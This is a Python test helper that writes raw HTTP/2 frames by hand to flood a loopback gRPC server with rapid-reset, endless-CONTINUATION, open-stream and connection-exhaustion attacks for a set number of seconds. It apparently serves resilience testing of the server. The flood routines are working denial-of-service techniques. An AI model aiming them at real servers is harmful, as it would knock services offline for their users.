#!/usr/bin/python3
"""Floods of connections and HTTP/2 frames against a loopback port, each for
a bounded time; the attack tests run it under an unprivileged account.

    http2_attacks.py rapid-reset|continuation|many-streams|descriptors PORT SECONDS

Prints one JSON line: connections opened and bytes sent. The frames are
written by hand: an HTTP/2 library keeps to the protocol's rules and will
not send what these attacks send.
"""
import json
import socket
import struct
import sys
import threading
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
HEADERS, RST_STREAM, SETTINGS, CONTINUATION = 0x1, 0x3, 0x4, 0x9
END_STREAM, END_HEADERS = 0x1, 0x4
CANCEL = 0x8


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def literal(name_index, value):
    """An HPACK literal without indexing, name from the static table."""
    value = value.encode()
    return bytes([name_index]) + bytes([len(value)]) + value


def literal_new(name, value):
    name, value = name.encode(), value.encode()
    return b"\x00" + bytes([len(name)]) + name + bytes([len(value)]) + value


# POST, http, :path, :authority, content-type, te: a gRPC call's header block.
REQUEST = (b"\x83\x86" + literal(4, "/korvald.Korvald/GetStatus") + literal(1, "127.0.0.1") +
           b"\x0f\x10" + bytes([16]) + b"application/grpc" + literal_new("te", "trailers"))


class Stats:
    def __init__(self):
        self.lock = threading.Lock()
        self.connections = 0
        self.sent = 0

    def add(self, connections=0, sent=0):
        with self.lock:
            self.connections += connections
            self.sent += sent


def connect(port):
    s = socket.create_connection(("127.0.0.1", port), timeout=2)
    s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    return s


def flood(port, until, stats, payload_for):
    """Opens connections one after another and sends what `payload_for`
    gives until the server closes each; bounded by `until`."""
    while time.monotonic() < until:
        try:
            s = connect(port)
        except OSError:
            time.sleep(0.01)
            continue
        stats.add(connections=1)
        try:
            s.sendall(PREFACE + frame(SETTINGS, 0, 0))
            n = 0
            while time.monotonic() < until:
                data = payload_for(n)
                s.sendall(data)
                stats.add(sent=len(data))
                n += 1
        except OSError:
            pass
        finally:
            s.close()


def streams(n, per, frames_for):
    """The n-th burst of `per` new streams, each written by `frames_for`."""
    out = bytearray()
    for i in range(per):
        stream = 2 * (n * per + i) + 1
        if stream >= 2 ** 31:
            break
        out += frames_for(stream)
    return bytes(out)


def rapid_reset(n):
    """A burst of streams, each opened and cancelled at once."""
    return streams(n, 200, lambda stream: frame(HEADERS, END_HEADERS, stream, REQUEST) +
                   frame(RST_STREAM, 0, stream, struct.pack(">I", CANCEL)))


def continuation(n):
    """One header block that never ends: HEADERS, then CONTINUATION for ever."""
    block = literal_new("x-fill", "y" * 100) * 150
    if n == 0:
        return frame(HEADERS, END_STREAM, 1, REQUEST + block)
    return frame(CONTINUATION, 0, 1, block)


def many_streams(n):
    """Streams opened and left open: their request never comes."""
    return streams(n, 100, lambda stream: frame(HEADERS, END_HEADERS, stream, REQUEST))


def descriptors(port, until, stats, most=3000):
    """Opens as many connections as it can and holds them; any the server
    closes are opened again."""
    held = []
    while time.monotonic() < until:
        held = [s for s in held if alive(s)]
        while len(held) < most and time.monotonic() < until:
            try:
                held.append(connect(port))
                stats.add(connections=1)
            except OSError:
                break
        time.sleep(0.05)
    for s in held:
        s.close()


def alive(s):
    try:
        s.setblocking(False)
        data = s.recv(65536)
        if data == b"":
            s.close()
            return False
        return True
    except BlockingIOError:
        return True
    except OSError:
        s.close()
        return False


def main():
    attack, port, seconds = sys.argv[1], int(sys.argv[2]), float(sys.argv[3])
    until = time.monotonic() + seconds
    stats = Stats()
    if attack == "descriptors":
        descriptors(port, until, stats)
    else:
        payload = {"rapid-reset": rapid_reset, "continuation": continuation, "many-streams": many_streams}[attack]
        threads = [threading.Thread(target=flood, args=(port, until, stats, payload)) for _ in range(4)]
        for t in threads:
            t.start()
        for t in threads:
            t.join()
    print(json.dumps({"attack": attack, "connections": stats.connections, "sent": stats.sent}))


if __name__ == "__main__":
    main()
